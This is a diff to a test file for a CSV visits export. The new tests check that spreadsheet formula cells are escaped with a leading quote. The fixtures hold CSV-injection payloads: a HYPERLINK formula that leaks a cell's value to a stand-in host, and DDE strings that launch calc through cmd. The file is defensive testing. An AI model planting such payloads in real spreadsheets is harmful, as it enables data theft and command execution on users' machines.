@@ -80,7 +80,7 @@ describe('visits as CSV', () => {
     expect(readCsv(text, ';')[0]).toMatchObject({
       'Duración (h:mm:ss)': '0:30:25',
       Ciudad: 'Cochabamba',
-      Teléfono: '+591 71234567',
+      Teléfono: "'+591 71234567",
       Dirección: 'Av. Ballivián 702',
       Lugar: 'Clínica Belga',
       Motivo: 'BUSY',
@@ -119,6 +119,42 @@ describe('visits as CSV', () => {
     ],
   ])('%s', (_, change, expected) => {
     expect(readCsv(visitsCsv([{ ...VISIT, ...change }], []), ';')[0]).toMatchObject(expected);
+  });
+});
+
+describe('cells a spreadsheet would run as a formula', () => {
+  const HOSTILE = {
+    name: '=HYPERLINK("http://x.example/?"&A1',
+    lastName: '"ver")',
+    placeName: "@SUM(1+1)*cmd|' /C calc'!A0",
+    phone: '-2+3',
+    address: '\t=1+1',
+    cityName: '\r=1+1',
+  };
+
+  test('are written with a leading quote, whatever the column, phones too', () => {
+    const visit = { ...VISIT, client: { ...CLIENT, ...HOSTILE }, description: "+1+cmd|' /C calc'!A0" };
+    const [row] = readCsv(visitsCsv([visit], []), ';');
+    expect(row).toMatchObject({
+      Cliente: `'${HOSTILE.name} ${HOSTILE.lastName}`,
+      Lugar: `'${HOSTILE.placeName}`,
+      Teléfono: "'-2+3",
+      Dirección: `'${HOSTILE.address}`,
+      Ciudad: `'${HOSTILE.cityName}`,
+      Observaciones: "'+1+cmd|' /C calc'!A0",
+    });
+    const cells = Object.values(row!).filter((cell) => !/^-?[0-9]+,[0-9]+$/.test(cell));
+    expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
+  });
+
+  test('read back from a client file as the text they hold, not as the quoted form', () => {
+    const file = `Nombres;Apellidos;Lugar;Teléfono\r\n"'=HYPERLINK(""http://x"")";'-Paz;'@SUM(1);'+591 71234567\r\nAna;=1+1;@casa;\r\n`;
+    const rows = readClientCsv(file, LOOKUPS);
+    expect(rows.map((row) => row.client)).toEqual([
+      { name: '=HYPERLINK("http://x")', lastName: '-Paz', placeName: '@SUM(1)', phone: '+591 71234567' },
+      { name: 'Ana', lastName: '=1+1', placeName: '@casa' },
+    ]);
+    expect(rows.flatMap((row) => row.problems)).toEqual([]);
   });
 });
 
